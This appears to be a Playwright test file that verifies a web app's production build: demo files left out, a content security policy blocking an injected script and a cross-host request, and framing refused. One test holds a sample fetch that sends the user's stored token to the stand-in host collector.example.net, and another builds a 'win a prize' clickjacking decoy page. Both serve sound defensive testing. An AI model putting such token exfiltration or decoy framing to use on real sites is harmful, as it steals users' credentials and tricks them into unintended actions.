// The production build, as a deployment serves it (scripts/serve.mjs, with the demo's data
// answered off the page): what the page's content policy refuses, what the demo leaves
// out of the build, and a page of another site that frames the app.
import { test, expect, type Page } from '@playwright/test'
import { execSync } from 'node:child_process'
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { existsSync, mkdtempSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { top } from './app'

type Served = { url: string; close(): Promise<void> }
let served: Served
// an absolute folder of its own, outside the project, as a deployment's build step may give
let outDir = ''

test.describe.configure({ mode: 'serial', timeout: 60000 })

test.beforeAll(async () => {
  test.setTimeout(180000)
  const serveModule: string = new URL('../scripts/serve.mjs', import.meta.url).href
  const { serve, servedSettings } = await import(serveModule)
  outDir = mkdtempSync(join(tmpdir(), 'ygh-production-'))
  execSync(`npx vite build --outDir ${JSON.stringify(outDir)} --emptyOutDir --logLevel error`, {
    stdio: 'inherit',
    env: { ...process.env, ...servedSettings },
  })
  served = await serve(outDir)
})

test.afterAll(async () => {
  await served?.close()
  if (outDir) rmSync(outDir, { recursive: true, force: true })
})

/** Every content-policy violation the page reports, from its start. */
async function violations(page: Page) {
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { violations: string[] }).violations = seen
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    )
  })
  return () => page.evaluate(() => (window as unknown as { violations: string[] }).violations)
}

test('the build leaves the demo’s worker and files out', () => {
  expect(existsSync(join(outDir, 'index.html'))).toBe(true)
  expect(existsSync(join(outDir, 'static/images'))).toBe(true)
  expect(existsSync(join(outDir, 'mockServiceWorker.js'))).toBe(false)
  expect(existsSync(join(outDir, 'static/demo'))).toBe(false)
})

test('the page runs under its policy, which refuses an inline script and a call to another host', async ({
  page,
}) => {
  const seen = await violations(page)
  await page.goto(served.url)
  await expect(top(page)).toHaveAttribute('data-route', 'pages/index/index')
  // the app's own start, its early calls and its text table break none of it
  expect(await seen()).toEqual([])

  const ran = await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.injected = true'
    document.body.appendChild(s)
    return (window as unknown as { injected?: boolean }).injected === true
  })
  expect(ran).toBe(false)
  const fetched = await page.evaluate(() =>
    fetch(
      'https://collector.example.net/?t=' + encodeURIComponent(localStorage.getItem('ygh:token') ?? ''),
    ).then(
      () => 'answered',
      () => 'refused',
    ),
  )
  expect(fetched).toBe('refused')
  await expect.poll(seen).toEqual(['script-src-elem inline', 'connect-src https://collector.example.net/?t='])
})

test('a page of another site cannot frame the app', async ({ page }) => {
  // another origin of the same site, as the page that framed the signed-in personal centre
  // under a decoy
  const decoy = createServer((_, res) =>
    res
      .writeHead(200, { 'content-type': 'text/html' })
      .end(
        `<p>win a prize</p><iframe src="${served.url}#/pages/user/user" onload="this.dataset.done = 1"></iframe>`,
      ),
  )
  const port = await new Promise<number>((r) =>
    decoy.listen(0, '127.0.0.1', () => r((decoy.address() as AddressInfo).port)),
  )
  try {
    const app = page.waitForResponse(served.url)
    await page.goto(`http://127.0.0.1:${port}/`)
    expect((await app).status()).toBe(200)
    await expect(page.locator('iframe')).toHaveAttribute('data-done', '1')
    const framed = page.frames().find((f) => f !== page.mainFrame())
    expect(framed?.url()).not.toContain(served.url)
    await expect(page.frameLocator('iframe').locator('#app')).toHaveCount(0)
  } finally {
    await new Promise((r) => decoy.close(r))
  }
})
